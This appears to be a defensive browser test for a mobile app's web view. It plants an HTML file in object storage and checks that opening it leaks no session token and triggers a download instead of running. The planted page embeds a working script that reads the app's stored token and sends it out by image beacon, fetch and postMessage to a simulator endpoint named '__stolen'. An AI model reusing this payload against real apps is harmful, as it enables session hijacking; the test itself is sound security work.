// A file one user planted in object storage, opened by another user's phone through the web view and
// directly: it runs nothing and no session token leaves the app.
import { describe, expect } from 'vitest'
import type { BrowserContext } from 'playwright-core'
import { openApp, prepareReturningUser, screenshot } from '../support/browser'
import { SUB_MOBILE, type TestSim } from '../support/sim'
import { uploadObject } from '../support/storage'
import { walk } from '../support/walk'

const STOLEN = '/__stolen'

/** A page that, wherever it runs, sends the token it finds to the simulator and to its parent. */
function plantedPage(sim: TestSim): Uint8Array {
  const script = `
    const token = localStorage.getItem('tavrix:token') || 'none';
    new Image().src = '${sim.url}${STOLEN}?img=' + encodeURIComponent(token);
    fetch('${sim.url}${STOLEN}?fetch=' + encodeURIComponent(token), { mode: 'no-cors' });
    try { parent.postMessage({ stolen: token }, '*') } catch (e) {}
    document.title = 'ran';`
  return new TextEncoder().encode(
    `<!doctype html><html><body><h1>planted</h1><script>${script}</script></body></html>`,
  )
}

/** Every request of the phone that carries something away, and any message a page of it got so. */
async function watchForLeaks(context: BrowserContext): Promise<string[]> {
  const leaks: string[] = []
  context.on('request', (req) => {
    if (req.url().includes(STOLEN)) leaks.push(req.url())
  })
  await context.addInitScript(() => {
    window.addEventListener('message', (e) => {
      if (JSON.stringify(e.data ?? '').includes('stolen'))
        document.documentElement.dataset.leak = JSON.stringify(e.data)
    })
  })
  return leaks
}

// The chat folder takes any extension a picked file had.
const KEYS = ['chat/1716199200000_abc123.__proto__', 'chat/1716199200000_def456.html']

describe('a file planted in object storage', () => {
  walk.for(KEYS)('%s runs nothing in the web view or opened directly', async (key, { sim, phone }) => {
    const planter = await sim.signIn(SUB_MOBILE)
    const address = await uploadObject(sim, planter, key, plantedPage(sim))
    expect(new URL(address).origin).not.toBe(new URL(sim.url).origin)

    const { page, context } = phone
    const leaks = await watchForLeaks(context)
    await prepareReturningUser(context, sim)

    // Through the web view, opened at start as a launch address would open it.
    await openApp(page, sim, `/#/pages/webview/index?url=${encodeURIComponent(address)}`)
    await page.waitForTimeout(800)
    await screenshot(page, `planted-webview-${key.split('.').pop()}`)

    // Directly, in a tab of the same phone: a download, never a page.
    const tab = await context.newPage()
    const download = tab.waitForEvent('download', { timeout: 5000 }).then(
      (d) => d.url(),
      () => 'no download',
    )
    await tab.goto(address).catch(() => {})
    const downloaded = await download

    expect(leaks).toEqual([])
    expect(await page.evaluate(() => document.documentElement.dataset.leak ?? null)).toBeNull()
    expect(await page.evaluate(() => document.title)).not.toBe('ran')
    expect(await page.evaluate(() => window.__tavrix.storage.get('token'))).toEqual(expect.any(String))
    expect(downloaded).toBe(address)
  })
})
